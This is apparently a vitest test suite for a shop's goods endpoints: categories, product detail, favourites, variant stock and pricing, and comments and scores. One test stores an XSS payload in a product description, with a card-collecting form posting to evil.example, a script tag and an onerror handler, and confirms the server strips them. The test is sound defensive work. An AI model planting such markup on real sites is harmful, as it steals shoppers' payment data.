/*
 * Runs the goods endpoints against one seeded app: category tree, detail screen, favourites,
 * variant lookup, comments and scores. beforeAll starts the app and maps the demo titles to ids,
 * so tests name goods by title through id() and mostly read the screen through detail(). The
 * database is shared, so tests that disable or hide seeded rows, or change the configuration, put
 * them back. Views, added comments and one rewritten description stay, which later tests have to
 * allow for.
 */
import { afterAll, beforeAll, describe, expect, it, onTestFinished } from 'vitest';
import { setConfigValue, resetConfigValue } from '../../read/shop-config.js';
import { makeTestApp, type TestApp } from '../../test-support.js';
import { DEMO_VIDEO } from '../../seed/catalogue-extra.js';

/**
 * One shape serves all three levels, nested through items.
 */
interface CategoryNode {
  id: number;
  name: string;
  icon: string;
  items: CategoryNode[];
}

/**
 * The reply as these tests read it, a subset of what the handler sends. Types are erased at run
 * time, so a field the server stops sending shows up as undefined in an assertion, not as a
 * compile error.
 */
interface Detail {
  goods: {
    id: number;
    title: string;
    price: string;
    min_price: string;
    original_price: string;
    inventory: number;
    video: string;
    is_favor: number;
    buy_min_number: number;
    buy_max_number: number;
    access_count: number;
    photo: { images: string }[];
    is_exist_many_spec: number;
    /**
     * The two optional fields are present only when the goods has a single group, where a value
     * alone decides the stock.
     */
    specifications: { choose: { name: string; value: { name: string; images: string; is_only_level_one?: number; inventory?: number }[] }[] };
    parameters: { base: { name: string; value: string }[]; detail: { name: string; value: string }[] };
    comments_count: number;
    comments_score: { rate: number };
    comments_data: { rating: number; content: string; images: string[]; user: { user_name_view: string } }[];
    content_web: string;
    content_app: { images: string; content: string[] }[];
  };
  buy_button: { data: { name: string; type: string; value: string }[]; error: string; is_buy: number; is_cart: number; count: number };
  middle_tabs_nav: { name: string; ent: string }[];
  nav_more_list: { name: string; url: string }[];
  plugins_seckill_data: { is_valid: number; time: { hours: number } } | null;
  plugins_coupon_data: {
    base: { is_repeat_receive: number };
    data: { id: number; name: string; is_operable: number; is_operable_name: string; type: number }[];
  };
  common_cart_total: number;
  plugins_label_data: { data: { goods_ids: number[] }[] } | null;
}

/**
 * Shared by goods/specdetail and goods/stock, which are expected to answer alike for the same
 * choice.
 */
interface SpecBase {
  spec_base: { price: string; original_price: string; inventory: number };
}

let t: TestApp;
const ids = new Map<string, number>();
/**
 * Throws instead of returning undefined, so a title changed in the seed fails here by name and not
 * later as a puzzling refusal from an endpoint.
 */
const id = (title: string) => {
  const v = ids.get(title);
  if (v === undefined) throw new Error(`no demo goods ${title}`);
  return v;
};
/**
 * Each title stands for a trait the tests rely on: PHONE has two groups and is in the demo flash
 * sale, TEA has one group and purchase limits, OLD_PHONE is off the shelf and NO_SPEC has no
 * groups.
 */
const PHONE = '光年 X12 智能手機 5G 全網通';
const TEA = '青山 高山烏龍茶包 分享裝';
const OLD_PHONE = '光年 X10 智能手機 舊款';
const NO_SPEC = '極客 靜音無線滑鼠';

beforeAll(async () => {
  t = await makeTestApp({ seed: true });
  // Titles have to be unique in the seed: for two equal ones the later row would overwrite the
  // earlier id.
  for (const g of await t.db.selectFrom('goods').select(['id', 'title']).execute()) ids.set(g.title, g.id);
});
afterAll(async () => {
  // When beforeAll fails before t is assigned, the optional call keeps this teardown from adding a
  // second error of its own.
  await t?.close();
});

/**
 * Only for requests that should succeed: it checks for code 0 and shows the server's message if
 * that fails. Without a token the shopper is signed out. Each call is itself a view and raises
 * access_count by one.
 */
const detail = async (goodsId: number, token?: string, extra: Record<string, unknown> = {}) => {
  const res = await t.call<Detail>('goods/detail', { id: goodsId, ...extra }, token ? { token } : {});
  expect(res.code, res.msg).toBe(0);
  return res.data;
};

describe('goods/category', () => {
  it('answers the enabled tree of three levels in order, with absolute icons', async () => {
    const res = await t.call<{ category: CategoryNode[] }>('goods/category');
    expect(res.code).toBe(0);
    // This query does not look at is_enable, so the comparison holds only while every top category
    // of the seed is enabled.
    const tops = await t.db.selectFrom('goods_category').select(['id']).where('pid', '=', 0).orderBy('sort').orderBy('id').execute();
    expect(res.data.category.map((c) => c.id)).toEqual(tops.map((c) => c.id));
    const digital = res.data.category[0]!;
    expect(digital.items.length).toBeGreaterThan(0);
    expect(digital.items[0]!.items.length).toBeGreaterThan(0);
    expect(digital.icon).toMatch(/^http:\/\/.+\.svg$/);

    // a disabled second level takes its children with it
    const hidden = digital.items[0]!;
    await t.db.updateTable('goods_category').set({ is_enable: 0 }).where('id', '=', hidden.id).execute();
    try {
      const again = await t.call<{ category: CategoryNode[] }>('goods/category');
      // Searching the serialised tree finds a child at any depth, even if it had been moved up
      // under another parent.
      const flat = JSON.stringify(again.data.category);
      expect(again.data.category[0]!.items.map((c) => c.id)).not.toContain(hidden.id);
      // The comma ends the number, so id 12 does not match 123. This works only while another key
      // follows id in each node.
      for (const child of hidden.items) expect(flat).not.toContain(`"id":${child.id},`);
    } finally {
      // Runs even when an expectation fails; otherwise later tests would work with a category
      // missing.
      await t.db.updateTable('goods_category').set({ is_enable: 1 }).where('id', '=', hidden.id).execute();
    }
  });
});

describe('goods/detail', () => {
  it('answers a description written before the rules or by hand cleaned like an article', async () => {
    const goodsId = id(NO_SPEC);
    // Writing straight to the table goes round whatever a save would do to the text, so the
    // cleaning has to happen when the detail is read. The description is not restored; later tests
    // on this goods do not look at it.
    await t.db
      .updateTable('goods')
      .set({
        content_web:
          '<p>好用</p><form action="https://evil.example/"><input name="card"><button>付款</button></form><script>steal()</script><img src="/static/a.png" onerror="x()">',
      })
      .where('id', '=', goodsId)
      .execute();
    const html = (await detail(goodsId)).goods.content_web;
    expect(html).toContain('<p>好用</p>');
    // "steal" occurs only inside the script, so its absence shows that the script's text went
    // along with its tags.
    expect(html).not.toMatch(/<form|<input|<button|<script|steal|onerror|evil\.example/);
    // The picture has been through both steps: cleaning drops the handler attribute, then
    // absolutiseHtml puts the server's address before the path.
    expect(html).toMatch(/<img src="http[^"]*\/static\/a\.png" \/>/);
  });

  it('answers every part of the screen for a goods with two groups', async () => {
    // The extra fields include a choice without a value. The screen has to open all the same,
    // since detail() expects code 0.
    const d = await detail(id(PHONE), undefined, { is_opt_buy_status: 1, spec: '[{"type":"x"}]', stock: 3, scene: 'abc' });
    const g = d.goods;
    expect(g.title).toBe(PHONE);
    expect(g.min_price).toMatch(/^\d+\.\d{2}$/);
    // a range; the demo flash sale prices every variant of this goods the same
    expect(g.price).toMatch(/^\d+\.\d{2}(-\d+\.\d{2})?$/);
    expect(g.video).toMatch(/^http:\/\/[^/]+\/static\//);
    expect(g.video.endsWith(DEMO_VIDEO)).toBe(true);
    // Fetching the path as well shows that the file is really served, not just named in the reply.
    expect((await t.app.inject({ method: 'GET', url: DEMO_VIDEO })).headers['content-type']).toMatch(/^video\/mp4/);
    expect(g.photo.length).toBeGreaterThan(1);
    expect(g.is_exist_many_spec).toBe(1);
    expect(g.specifications.choose.map((c) => c.name)).toEqual(['顏色', '容量']);
    expect(g.specifications.choose[0]!.value[0]!.images).toMatch(/^http/);
    // stock per value only for a single group
    expect(g.specifications.choose[0]!.value[0]!.is_only_level_one).toBeUndefined();
    // Type 1 parameters go to base, type 0 to detail and type 2 to both, so each list is checked
    // for one known name and not for its exact contents.
    expect(g.parameters.base.map((p) => p.name)).toContain('售後服務');
    expect(g.parameters.detail.map((p) => p.name)).toContain('屏幕尺寸');
    expect(g.comments_count).toBe(6);
    expect(g.comments_score.rate).toBe(67); // 4 of 6 rated 4 or 5
    // The screen carries only the latest DETAIL_COMMENTS, while comments_count above covers all
    // visible ones.
    expect(g.comments_data).toHaveLength(3);
    // The length check is needed because every() is true for an empty list, so a comment without
    // pictures would pass.
    expect(g.comments_data.some((c) => c.images.length > 0 && c.images.every((u) => u.startsWith('http')))).toBe(true);
    expect(g.content_web).toMatch(/src="http:\/\/[^"]+\/static\/demo\//);
    // The line above shows that at least one picture was made absolute; this one shows that none
    // was left relative.
    expect(g.content_web).not.toMatch(/src="\/static/);
    expect(g.content_app[0]!.images).toMatch(/^http/);
    expect(d.buy_button).toMatchObject({ is_buy: 1, is_cart: 1, count: 2, error: '' });
    // Sorting leaves the order of the buttons out of the test.
    expect(d.buy_button.data.map((b) => b.type).sort()).toEqual(['buy', 'cart']);
    expect(d.middle_tabs_nav.map((n) => n.ent)).toEqual(['.goods-photo', '.goods-comment', '.goods-detail']);
    expect(d.nav_more_list.length).toBeGreaterThan(0);
    expect(d.plugins_seckill_data).toMatchObject({ is_valid: 1 });
    // every() also accepts an empty list: this rules out labels that name other goods but does not
    // require any label.
    expect(d.plugins_label_data!.data.every((l) => l.goods_ids.every((x) => x === id(PHONE)))).toBe(true);
    expect(d.common_cart_total).toBe(0);
    // signed out: every coupon that is not used up can be tapped (receiving asks for sign-in)
    const names = d.plugins_coupon_data.data.map((c) => c.name);
    expect(names).not.toContain('雙十一特惠券');
    expect(d.plugins_coupon_data.data.find((c) => c.name === '新客滿減券')).toMatchObject({ is_operable: 1, is_operable_name: '立即領取', type: 0 });
    // A coupon that has run out stays in the list, switched off and labelled, unlike the one
    // above, which is not listed at all.
    expect(d.plugins_coupon_data.data.find((c) => c.name === '數碼專享券')).toMatchObject({ is_operable: 0, is_operable_name: '已領完' });
  });

  it('counts every view and records the signed-in shopper’s history, once per goods', async () => {
    const me = await t.makeUser();
    // The count in a reply includes the view that asked for it: if this signed-out view reads 10,
    // the next reads 11.
    const first = (await detail(id(NO_SPEC))).goods.access_count;
    expect((await detail(id(NO_SPEC), me.token)).goods.access_count).toBe(first + 1);
    await detail(id(NO_SPEC), me.token);
    const history = await t.db.selectFrom('goods_browse').selectAll().where('user_id', '=', me.user.id).execute();
    // Two signed-in views leave a single history row.
    expect(history.map((h) => h.goods_id)).toEqual([id(NO_SPEC)]);
    // Signed-out views must leave no row. The query covers the whole table, so it also relies on
    // no earlier test having viewed goods while signed in.
    expect(await t.db.selectFrom('goods_browse').selectAll().where('user_id', '<>', me.user.id).execute()).toEqual([]);
  });

  it.each([
    ['off the shelf', OLD_PHONE, '商品已下架'],
    ['sold out', '極客 Storm 16 遊戲本', '商品已售罄'],
  ])('explains why a goods %s cannot be bought', async (_, title, error) => {
    const d = await detail(id(title));
    // toEqual compares the whole object, so a leftover button would fail. buyButtons looks at the
    // shelf before the stock, so a goods failing both would give the shelf message.
    expect(d.buy_button).toEqual({ data: [], error, is_buy: 0, is_cart: 0, count: 0 });
  });

  it('offers only the enquiry button in exhibition mode', async () => {
    // The phone is on sale and in stock, so it would normally get two buttons; exhibition mode is
    // decided before either of those is looked at.
    await setConfigValue(t.db, 'config.common_site_type', 1);
    try {
      const d = await detail(id(PHONE));
      expect(d.buy_button).toMatchObject({ is_buy: 0, is_cart: 0, count: 1 });
      expect(d.buy_button.data).toEqual([{ name: '立即查詢', type: 'show', value: '0227208889', color: 'main' }]);
    } finally {
      // Without the reset, later tests that read the detail would still be in exhibition mode.
      await resetConfigValue(t.db, 'config.common_site_type');
    }
  });

  it('gives single-group values their own stock and the purchase limits', async () => {
    const g = (await detail(id(TEA))).goods;
    expect(g.buy_min_number).toBe(2);
    expect(g.buy_max_number).toBe(5);
    // A value with no stock stays in the list with inventory 0, so the popup can still show it.
    expect(g.specifications.choose[0]!.value).toEqual([
      { name: '20 入', images: '', is_only_level_one: 1, inventory: 3 },
      { name: '50 入', images: '', is_only_level_one: 1, inventory: 40 },
      { name: '100 入', images: '', is_only_level_one: 1, inventory: 0 },
    ]);
  });

  it.each([
    [{ id: 999999 }, /^商品不存在或已刪除$/],
    [{ id: 'abc' }, /id/],
    [{}, /id/],
  ])('refuses %j', async (body, msg) => {
    // Called directly because detail() insists on code 0.
    const res = await t.call('goods/detail', body);
    expect(res.code).toBe(-1);
    // Only the missing goods has its full message pinned; for malformed input it is enough that
    // the message names the field.
    expect(res.msg).toMatch(msg);
  });
});

describe('goods/favor', () => {
  it('toggles the shopper’s own favourite, and the forced form only ever sets it', async () => {
    const me = await t.makeUser();
    const other = await t.makeUser();
    const goodsId = id(PHONE);
    const favor = (token: string, body: Record<string, unknown> = {}) =>
      t.call<{ status: number; text: string }>('goods/favor', { id: goodsId, ...body }, { token });

    // msg tells what the tap just did, while text is the label for the state that results.
    expect(await favor(me.token)).toMatchObject({ code: 0, msg: '收藏成功', data: { status: 1, text: '已收藏' } });
    expect((await detail(goodsId, me.token)).goods.is_favor).toBe(1);
    expect((await detail(goodsId, other.token)).goods.is_favor).toBe(0);
    expect(await favor(me.token)).toMatchObject({ code: 0, msg: '取消成功', data: { status: 0, text: '收藏' } });
    expect((await detail(goodsId, me.token)).goods.is_favor).toBe(0);
    // Starts from "not a favourite": a plain toggle would answer 1 and then 0, so a second 1 shows
    // that the forced form does not switch it off.
    for (let i = 0; i < 2; i++) expect((await favor(me.token, { is_mandatory_favor: 1 })).data.status).toBe(1);
    // Setting it twice must not store a second row.
    expect(await t.db.selectFrom('goods_favor').selectAll().where('user_id', '=', me.user.id).execute()).toHaveLength(1);
  });

  it('needs a signed-in shopper and a goods that exists', async () => {
    // A missing sign-in has its own code, -400, apart from the -1 of ordinary refusals.
    expect(await t.call('goods/favor', { id: id(PHONE) })).toMatchObject({ code: -400 });
    const me = await t.makeUser();
    expect(await t.call('goods/favor', { id: 999999 }, { token: me.token })).toMatchObject({ code: -1, msg: '商品不存在或已刪除' });
  });
});

describe('specifications', () => {
  /** A two-group goods with a sold-out variant whose first value still has other variants in stock. */
  async function goodsWithSoldOutVariant() {
    // Candidates are sold-out variants of goods that are on the shelf and have stock overall; the
    // loop then takes the first with exactly two groups.
    const rows = await t.db
      .selectFrom('goods_spec_base')
      .innerJoin('goods', 'goods.id', 'goods_spec_base.goods_id')
      .select(['goods.id', 'goods_spec_base.id as base'])
      .where('goods_spec_base.inventory', '=', 0)
      .where('goods.inventory', '>', 0)
      .where('goods.is_shelves', '=', 1)
      .execute();
    for (const r of rows) {
      const groups = await t.db.selectFrom('goods_spec_type').select('name').where('goods_id', '=', r.id).orderBy('sort').execute();
      if (groups.length !== 2) continue;
      const values = await t.db.selectFrom('goods_spec_value').select(['type_name', 'value']).where('goods_spec_base_id', '=', r.base).execute();
      // Values are matched by group name because their query sets no order.
      const first = values.find((v) => v.type_name === groups[0]!.name)!;
      const second = values.find((v) => v.type_name === groups[1]!.name)!;
      return { goodsId: r.id, first, second };
    }
    // If the seed loses such a goods, the test fails with the reason instead of passing without
    // having checked anything.
    throw new Error('the demo shop has no two-group goods with a sold-out variant');
  }

  it('lists the next group’s values that are in stock under the partial choice', async () => {
    const { goodsId, first, second } = await goodsWithSoldOutVariant();
    const choose = (await detail(goodsId)).goods.specifications.choose;
    // The choice goes as JSON text here and as a plain array to goods/stock below; both forms have
    // to be accepted.
    const res = await t.call<{ spec_type: string[] }>('goods/spectype', { id: goodsId, spec: JSON.stringify([{ type: first.type_name, value: first.value }]) });
    expect(res.code, res.msg).toBe(0);
    expect(res.data.spec_type).not.toContain(second.value);
    const expected = choose[1]!.value.map((v) => v.name).filter((n) => n !== second.value);
    // Only the first remaining value is required, since others may be sold out under this choice
    // too. With A, B and C where B is sold out, expected is A and C, and just A must be present.
    expect(res.data.spec_type).toEqual(expect.arrayContaining(expected.slice(0, 1)));
    // in group order, and only names of that group
    expect(res.data.spec_type).toEqual(choose[1]!.value.map((v) => v.name).filter((n) => res.data.spec_type.includes(n)));

    // the sold-out variant is still priced, with its stock of 0 as it is
    const full = [
      { type: first.type_name, value: first.value },
      { type: second.type_name, value: second.value },
    ];
    const priced = await t.call<SpecBase>('goods/specdetail', { id: goodsId, spec: JSON.stringify(full), stock: 1 });
    expect(priced.code).toBe(0);
    expect(priced.data.spec_base.inventory).toBe(0);
    // The quantity asked for differs, 4 against 1, and exceeds the stock of 0, yet the answer has
    // to be the same.
    const viaStock = await t.call<SpecBase>('goods/stock', { id: goodsId, spec: full, stock: 4 });
    expect(viaStock.data.spec_base).toEqual(priced.data.spec_base);
  });

  it('prices each variant with its own figures, and a goods without groups through the empty choice', async () => {
    // outside the demo flash sale, which holds this goods
    await t.db.updateTable('seckill').set({ is_enable: 0 }).execute();
    // Registered before the first assertion, so the sale comes back on even if one fails.
    onTestFinished(async () => {
      await t.db.updateTable('seckill').set({ is_enable: 1 }).execute();
    });
    const goodsId = id(PHONE);
    const variants = await t.db.selectFrom('goods_spec_base').selectAll().where('goods_id', '=', goodsId).orderBy('id').execute();
    // Taking the last variant catches a lookup that just answers the first row, as long as their
    // figures differ.
    const last = variants[variants.length - 1]!;
    const values = await t.db.selectFrom('goods_spec_value').select(['type_name', 'value']).where('goods_spec_base_id', '=', last.id).orderBy('id').execute();
    const res = await t.call<SpecBase>('goods/specdetail', {
      id: goodsId,
      spec: JSON.stringify(values.map((v) => ({ type: v.type_name, value: v.value }))),
      stock: 999,
    });
    // The expected text is worked out from the stored cents here, without formatCents: 129900
    // becomes "1299.00".
    expect(res.data.spec_base).toMatchObject({
      price: (last.price / 100).toFixed(2),
      original_price: (last.original_price / 100).toFixed(2),
      inventory: last.inventory,
    });

    // A goods without groups still has a row in goods_spec_base, and the empty choice has to lead
    // to it.
    const plain = await t.call<SpecBase>('goods/stock', { id: id(NO_SPEC), spec: [], stock: 1 });
    const only = await t.db.selectFrom('goods_spec_base').selectAll().where('goods_id', '=', id(NO_SPEC)).executeTakeFirstOrThrow();
    expect(plain.data.spec_base).toMatchObject({ price: (only.price / 100).toFixed(2), inventory: only.inventory });
    // the last group has no next group to list
    expect(
      (
        await t.call<{ spec_type: string[] }>('goods/spectype', {
          id: goodsId,
          spec: JSON.stringify(values.map((v) => ({ type: v.type_name, value: v.value }))),
        })
      ).data.spec_type,
    ).toEqual([]);
  });

  // Groups must come in the goods' own order, 顏色 before 容量: the reversed pair gets the same
  // message as an unknown value, while a choice that is merely too short is asked to be completed.
  it.each([
    ['an incomplete choice', PHONE, [{ type: '顏色', value: '曜石黑' }], '請選擇規格'],
    [
      'groups out of order',
      PHONE,
      [
        { type: '容量', value: '128GB' },
        { type: '顏色', value: '曜石黑' },
      ],
      '規格數據有誤',
    ],
    [
      'a value the group lacks',
      PHONE,
      [
        { type: '顏色', value: '金色' },
        { type: '容量', value: '128GB' },
      ],
      '規格數據有誤',
    ],
    ['a choice for a goods without groups', NO_SPEC, [{ type: '顏色', value: '黑' }], '規格數據有誤'],
    ['text that is not JSON', PHONE, '[{"type":', '規格數據格式有誤'],
    ['a goods off the shelf', OLD_PHONE, [], '商品已下架'],
  ])('refuses %s', async (_, title, spec, msg) => {
    // A string is sent as it stands, so the broken JSON reaches the server unchanged; stringifying
    // it would turn it into valid JSON.
    const res = await t.call('goods/specdetail', { id: id(title), spec: typeof spec === 'string' ? spec : JSON.stringify(spec), stock: 1 });
    expect(res).toMatchObject({ code: -1, msg });
  });
});

describe('goods/comments and goods/goodsscore', () => {
  it('pages the comments newest first, with pictures, replies and hidden names for anonymous ones', async () => {
    const goodsId = id(PHONE);
    const page = async (n: number) =>
      (
        await t.call<{
          data: {
            content: string;
            images: string[];
            is_reply: number;
            reply: string;
            user: { user_name_view: string; avatar: string };
            msg: string;
            add_time_date: string;
          }[];
          total: number;
          page_total: number;
        }>('goods/comments', { goods_id: goodsId, page: n })
      ).data;
    const one = await page(1);
    expect(one.total).toBe(6);
    expect(one.page_total).toBe(1);
    expect(one.data[0]!.content).toBe('快遞盒有破損，幸好手機本身沒問題。');
    expect(one.data.find((c) => c.is_reply === 1)!.reply).not.toBe('');
    // A comment without a reply carries empty text, so the screen can rely on either field.
    expect(one.data.filter((c) => c.is_reply === 0).every((c) => c.reply === '')).toBe(true);
    // The picture would give an anonymous reviewer away as surely as the name, so it is blanked
    // too.
    expect(one.data.find((c) => c.user.user_name_view === '匿名用戶')!.user.avatar).toBe('');
    expect(one.data[0]!.msg).toMatch(/^顏色：.+ \/ 容量：.+$/);
    expect(one.data[0]!.add_time_date).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/);
    // A page past the end is an empty list, not a refusal.
    expect((await page(2)).data).toEqual([]);

    // a hidden comment is neither listed nor counted
    const hidden = await t.db.selectFrom('goods_comments').select('id').where('goods_id', '=', goodsId).orderBy('id').executeTakeFirstOrThrow();
    await t.db.updateTable('goods_comments').set({ is_show: 0 }).where('id', '=', hidden.id).execute();
    try {
      expect((await page(1)).total).toBe(5);
      // The six ratings add up to 24 and the hidden comment is a 5, leaving 19 / 5 = 3.8.
      expect((await t.call<{ avg: string }>('goods/goodsscore', { goods_id: goodsId })).data.avg).toBe('3.8');
    } finally {
      await t.db.updateTable('goods_comments').set({ is_show: 1 }).where('id', '=', hidden.id).execute();
    }
  });

  it('pages exactly when there are more comments than a page', async () => {
    const goodsId = id(NO_SPEC);
    const { user } = await t.makeUser();
    // Twelve comments overfill a page of ten by two. Their times all differ, and the total of 12
    // below holds only because the seed gives this goods no visible comment.
    await t.db
      .insertInto('goods_comments')
      .values(
        Array.from({ length: 12 }, (_, i) => ({
          goods_id: goodsId,
          user_id: user.id,
          rating: 5,
          content: `第${i}條`,
          images: '[]',
          spec_text: '',
          reply: '',
          is_reply: 0,
          is_anonymous: 0,
          is_show: 1,
          created: 1000 + i,
        })),
      )
      .execute();
    const p1 = (await t.call<{ data: { content: string }[]; total: number; page_total: number }>('goods/comments', { goods_id: goodsId, page: 1 })).data;
    const p2 = (await t.call<{ data: { content: string }[] }>('goods/comments', { goods_id: goodsId, page: 2 })).data;
    expect([p1.total, p1.page_total, p1.data.length, p2.data.length]).toEqual([12, 2, 10, 2]);
    // Twelve different texts over both pages show that no comment was repeated or skipped at the
    // boundary.
    expect(new Set([...p1.data, ...p2.data].map((c) => c.content)).size).toBe(12);
  });

  it('summarises the ratings as an average, a good-rating rate and five bands from 1 to 5', async () => {
    const res = await t.call<{ avg: string; rate: number; rating: { name: string; portion: number }[] }>('goods/goodsscore', { goods_id: id(PHONE) });
    // ratings 5, 5, 4, 3, 5, 2
    expect(res.data.avg).toBe('4.0');
    expect(res.data.rate).toBe(67);
    // One in six is 16.7, shown as 17, and three in six is 50. The bands add up to 101 because
    // each is rounded by itself.
    expect(res.data.rating.map((r) => [r.name, r.portion])).toEqual([
      ['1分', 0],
      ['2分', 17],
      ['3分', 17],
      ['4分', 17],
      ['5分', 50],
    ]);
    // With no visible comments there is nothing to divide by: the figures must be zeros, not NaN.
    const none = await t.call<{ avg: string; rating: { portion: number }[] }>('goods/goodsscore', { goods_id: id(OLD_PHONE) });
    expect(none.data.avg).toBe('0.0');
    expect(none.data.rating.every((r) => r.portion === 0)).toBe(true);
  });
});
